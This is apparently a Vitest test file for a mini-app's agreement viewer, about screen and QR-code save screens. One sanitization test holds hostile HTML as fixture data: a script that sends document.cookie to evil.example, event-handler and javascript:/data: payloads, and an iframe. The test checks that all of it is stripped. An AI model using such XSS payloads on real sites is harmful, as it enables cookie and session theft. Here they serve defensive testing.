import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fake, FakeFailure } from './fakes/platform';
import { AGREEMENTS, agreementOf, createAgreementPage } from '@/pagesD/agreementPage/agreementPage';
import { ABOUT_ROWS, openAboutRow } from '@/pagesD/aboutApp/aboutApp';
import { createOfficialGroup } from '@/pagesC/officialGroup/officialGroup';
import { createBusiness } from '@/pagesD/business/business';
import { createTrader } from '@/pagesD/trader/trader';
import { qrContentHeight } from '@/composables/qrCodeScreen';

const PROTOCOL = '/system/protocol/detail';
const flush = () => new Promise<void>((r) => setImmediate(r));

beforeEach(() => {
  fake.reset();
});

afterEach(() => {
  vi.useRealTimers();
});

describe('agreement viewer', () => {
  it.each([
    ['1', '用户协议', 'yhxy'],
    ['2', '隐私政策', 'yszc'],
    ['3', '入驻协议', 'rzxy'],
    ['4', '求购须知', 'qgxz'],
    ['5', '回收须知', 'hsxz'],
    ['6', '实名认证协议', 'smrzxy'],
  ])('type %s is "%s", requested as %s', async (type, title, code) => {
    fake.ok(PROTOCOL, { data: { content: '<p>正文</p>' } });
    const page = createAgreementPage();
    page.onLoad({ type });
    await page.onShow();
    expect(page.title.value).toBe(title);
    expect(fake.bodies(PROTOCOL)).toEqual([{ code }]);
    expect(page.content.value).toBe('<p>正文</p>');
  });

  it.each([['0'], ['7'], [''], ['abc'], ['toString']])('type %j shows an empty title and no text, without a request', async (type) => {
    const page = createAgreementPage();
    page.onLoad({ type });
    await page.onShow();
    expect([page.title.value, page.content.value]).toEqual(['', '']);
    expect(fake.requests()).toHaveLength(0);
    expect(agreementOf(type)).toBeNull();
  });

  it('fetches again every time it is shown, and the new answer replaces the text', async () => {
    // Later routes answer first.
    fake.ok(PROTOCOL, { data: { content: '<p>新</p>' } });
    fake.ok(PROTOCOL, { data: { content: '<p>旧</p>' } }, { once: true });
    const page = createAgreementPage();
    page.onLoad({ type: '1' });
    await page.onShow();
    expect(page.content.value).toBe('<p>旧</p>');
    await page.onShow(); // back from a screen opened on top
    expect(fake.requests(PROTOCOL)).toHaveLength(2);
    expect(page.content.value).toBe('<p>新</p>');
  });

  it.each([
    [() => ({ code: 500, msg: '协议不存在' }), '协议不存在'],
    [() => ({ code: 500 }), '协议加载失败，请稍后重试'],
    [() => new FakeFailure('request:fail timeout'), '网络异常，请稍后重试'],
  ])('a failed request leaves the area empty and says why', async (answer, said) => {
    fake.onHttp(PROTOCOL, answer);
    const page = createAgreementPage();
    page.onLoad({ type: '2' });
    await page.onShow();
    expect(page.content.value).toBe('');
    expect(fake.toastTitles()).toEqual([said]);
  });

  it('a failed fetch again keeps the text on the screen without a word', async () => {
    fake.ok(PROTOCOL, { data: { content: '<p>条款</p>' } }, { once: true });
    const page = createAgreementPage();
    page.onLoad({ type: '2' });
    await page.onShow();
    fake.onHttp(PROTOCOL, () => new FakeFailure('request:fail'));
    await page.onShow();
    expect(page.content.value).toContain('条款');
    expect(fake.state.toasts).toEqual([]);
  });

  it('only the newest of overlapping fetches changes the text', async () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    fake.ok(PROTOCOL, { data: { content: '<p>快</p>' } }, { once: true, delay: 10 });
    fake.ok(PROTOCOL, { data: { content: '<p>慢</p>' } }, { once: true, delay: 300 });
    const page = createAgreementPage();
    page.onLoad({ type: '1' });
    const slow = page.onShow();
    const fast = page.onShow();
    await vi.advanceTimersByTimeAsync(300);
    await Promise.all([slow, fast]);
    expect(page.content.value).toBe('<p>快</p>');
  });

  it('draws hostile agreement markup without scripts, handlers or javascript: links', async () => {
    fake.ok(PROTOCOL, {
      data: {
        content:
          '<h3 onclick="steal()">第一条</h3><script>fetch("//evil.example/?"+document.cookie)</script>' +
          '<img src=x onerror="alert(1)"><a href="JaVaScRiPt:alert(1)">点此</a><iframe src="https://evil.example"></iframe>' +
          '<a href="data:text/html,<script>alert(1)</script>">d</a><p style="background:url(javascript:alert(1))">尾</p>',
      },
    });
    const page = createAgreementPage();
    page.onLoad({ type: '6' });
    await page.onShow();
    expect(page.content.value).toBe('<h3>第一条</h3><img src="x"><a>点此</a><a>d</a><p>尾</p>');
  });

  it('hands rich-text the text as nodes, a kept link with its address as written', async () => {
    fake.ok(PROTOCOL, { data: { content: '<meta charset="utf-8"><a href="/rules?a=1&amp;b=2">规则</a>' } });
    const page = createAgreementPage();
    page.onLoad({ type: '1' });
    await page.onShow();
    expect(page.nodes.value).toEqual([{ name: 'a', attrs: { href: '/rules?a=1&b=2' }, children: [{ type: 'text', text: '规则' }] }]);
  });

  it('covers exactly the six agreement types', () => {
    expect(Object.keys(AGREEMENTS)).toEqual(['1', '2', '3', '4', '5', '6']);
  });
});

describe('about screen', () => {
  it('rows open the agreements 1, 2 and 3; " 去评分 " does nothing', async () => {
    expect(ABOUT_ROWS.map((r) => r.text)).toEqual([' 去评分 ', ' 用户协议 ', ' 隐私协议 ', ' 入驻协议 ']);
    for (const row of ABOUT_ROWS) openAboutRow(row);
    await flush();
    expect(fake.state.navigations.map((n) => n.url)).toEqual([
      '/pagesD/agreementPage/agreementPage?type=1',
      '/pagesD/agreementPage/agreementPage?type=2',
      '/pagesD/agreementPage/agreementPage?type=3',
    ]);
  });
});

describe('QR code screens', () => {
  const screens = [
    ['official group', createOfficialGroup, '/static/info/officialGroupQr.png'],
    ['business cooperation', createBusiness, '/static/info/businessQr.png'],
    ['trade supervisor', createTrader, '/static/info/traderQr.png'],
  ] as const;

  it.each(screens)('%s: consent saves its own picture and toasts success', async (_name, create, picture) => {
    const screen = create();
    await screen.saveQrCode();
    expect(fake.state.modals.map((m) => m.title)).toEqual(['权限申请说明']);
    expect(fake.state.savedToAlbum).toEqual([picture]);
    expect(fake.state.toasts).toEqual([expect.objectContaining({ title: '图片保存成功', icon: 'success' })]);
  });

  it.each(screens)('%s: declining the storage explanation shows the permission toast and saves nothing', async (_name, create) => {
    fake.state.modalAnswers.push({ confirm: false, cancel: true });
    const screen = create();
    await screen.saveQrCode();
    expect(fake.state.savedToAlbum).toEqual([]);
    expect(fake.toastTitles()).toEqual(['需要相关权限才能使用此功能']);
  });

  it.each([
    ['saveImageToPhotosAlbum:fail auth deny', ['图片保存失败，请稍后重试']],
    ['saveImageToPhotosAlbum:fail no permission', ['需要存储权限才能保存图片']],
  ])('a failed save (%s) is said once, in words', async (errMsg, said) => {
    fake.state.saveToAlbumFailure = { errMsg };
    const screen = createTrader();
    await screen.saveQrCode();
    expect(fake.toastTitles()).toEqual(said);
  });

  it('fills the screen under the title bar: window height less 44 px and the top inset', () => {
    expect(qrContentHeight({ windowHeight: 844, safeAreaInsets: { top: 47, bottom: 34, left: 0, right: 0 } })).toBe(753);
    fake.state.system.windowHeight = 700;
    fake.state.system.safeAreaInsets.top = 20;
    const screen = createBusiness();
    screen.onLoad();
    expect(screen.contentHeight.value).toBe(636);
  });
});
